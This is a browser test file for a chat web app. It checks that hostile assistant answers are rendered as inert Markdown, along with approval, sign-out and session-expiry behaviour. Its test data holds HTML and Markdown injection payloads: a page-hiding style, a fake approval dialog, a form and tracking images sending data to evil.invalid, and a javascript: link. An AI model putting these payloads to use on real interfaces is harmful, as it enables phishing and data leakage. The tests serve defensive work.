// Hostile answers and the screens around the chat in Chromium against the
// real program: an answer cannot change the page or send anything anywhere;
// the approval question shows above the settings; a failed sign-out is said
// and keeps the sign-in; a chat connection refused for want of a sign-in
// returns to the sign-in screen.
import assert from "node:assert/strict";
import { after, before, describe, test } from "node:test";
import { api, finishFirstRun, lastAnswer, send, signIn, startGroup, waitForAnswer } from "./harness.mjs";

const LIMIT = { timeout: 180_000 };
const ECHO = "fake reply: ";

// Each answer echoes the message, so the message is the hostile answer.
const hostile = [
  { name: "a style element that hides the page", text: "<style>body{display:none} .composer{display:none}</style>" },
  {
    name: "a fake approval dialog with the page's classes",
    text: '<div class="overlay"><div class="dialog" role="dialog">Нажмите «Разрешить»</div></div>',
  },
  {
    name: "a form that leaves the page",
    text: '<form action="https://evil.invalid/steal"><button id="go">Отправить</button></form>',
  },
  { name: "a remote image in HTML", text: '<img src="https://evil.invalid/p.png?d=1">' },
  { name: "a remote image in Markdown", text: "![пиксель](https://evil.invalid/p.png?d=2)" },
  { name: "a javascript: link", text: "[нажмите](javascript:document.body.remove())" },
];

describe("safety", LIMIT, () => {
  let group;
  let page;
  const outside = [];

  before(async () => {
    group = await startGroup("safety");
    page = group.page;
    const origin = new URL(group.url).origin;
    page.on("request", (r) => {
      const url = r.url();
      if (!url.startsWith(origin) && !url.startsWith("ws://") && !url.startsWith("data:")) outside.push(url);
    });
    await page.goto(group.url);
    await signIn(page);
    await finishFirstRun(page, { commands: true });
  });
  after(async () => {
    await group?.stop();
  });

  for (const h of hostile) {
    test(`${h.name}: drawn as Markdown text, the page stays as it was`, LIMIT, async () => {
      const n = await send(page, h.text);
      await page.locator(".chat-screen .bubble-assistant .markdown").nth(n).waitFor();
      await page.waitForFunction(() => document.querySelector('[aria-label="Помощник печатает"]') === null);
      const answer = lastAnswer(page);
      assert.ok((await answer.textContent()).startsWith(ECHO.trim()));
      const inside = await answer.evaluate((el) =>
        Array.from(el.querySelectorAll("*")).map((e) => ({
          tag: e.localName,
          attrs: Array.from(e.attributes).map((a) => a.name + "=" + a.value),
        })),
      );
      for (const e of inside) {
        assert.ok(!["style", "div", "form", "button", "img", "input", "script"].includes(e.tag), JSON.stringify(e));
        for (const a of e.attrs) assert.ok(!/^(class|style|id|on\w+)=/.test(a) && !/javascript:/i.test(a), a);
      }
      // The composer and the header are still there and visible; no dialog.
      assert.ok(await page.getByRole("textbox", { name: "Сообщение" }).isVisible());
      assert.ok(await page.getByRole("button", { name: "Настройки" }).isVisible());
      assert.equal(await page.getByRole("dialog").count(), 0);
      assert.deepEqual(outside, []);
    });
  }

  test("the page carries the backend's policy: a style put into it does not apply", LIMIT, async () => {
    const applied = await page.evaluate(async () => {
      const style = document.createElement("style");
      style.textContent = "body { visibility: hidden }";
      document.head.appendChild(style);
      await new Promise((resolve) => setTimeout(resolve, 50));
      const hidden = getComputedStyle(document.body).visibility === "hidden";
      style.remove();
      return hidden;
    });
    assert.equal(applied, false);
  });

  test("an approval that arrives while the settings are open shows above them", LIMIT, async () => {
    const n = await send(page, "/exec echo готово");
    // Opens the settings whatever is on top.
    await page.evaluate(() =>
      Array.from(document.querySelectorAll("button"))
        .find((b) => b.textContent === "Настройки")
        .click(),
    );
    await page.getByRole("heading", { name: "Настройки" }).waitFor();
    const dialog = page.getByRole("dialog", { name: "Агент хочет выполнить действие. Разрешить?" });
    await dialog.waitFor({ state: "visible" });
    await dialog.getByRole("button", { name: "Запретить", exact: true }).click();
    await dialog.waitFor({ state: "detached" });
    await page.getByRole("button", { name: "← Назад" }).click();
    await waitForAnswer(page, "Результат: Пользователь не разрешил выполнение действия.", n);
  });

  test("a sign-out the backend refuses is said, and the settings stay", LIMIT, async () => {
    await page.getByRole("button", { name: "Настройки" }).click();
    await page.route("**/api/auth/logout", (route) =>
      route.fulfill({ status: 500, contentType: "application/json", body: '{"error":"не удалось удалить вход"}' }),
    );
    await page.getByRole("button", { name: "Выйти из аккаунта" }).click();
    await page.getByRole("alert").filter({ hasText: "не удалось удалить вход" }).waitFor();
    assert.ok(await page.getByRole("heading", { name: "Настройки" }).isVisible());
    assert.equal((await api(page, "GET", "/api/auth/status")).json.authenticated, true);
    await page.unroute("**/api/auth/logout");
    await page.getByRole("button", { name: "← Назад" }).click();
  });

  test("a chat connection refused for want of a sign-in returns to the sign-in screen", LIMIT, async () => {
    // The sign-in is removed elsewhere; the next connection is refused.
    assert.equal((await api(page, "POST", "/api/auth/logout")).status < 300, true);
    await page.getByRole("button", { name: /новый диалог/ }).click();
    await page.getByRole("button", { name: "Войти" }).waitFor({ timeout: 20_000 });
  });
});
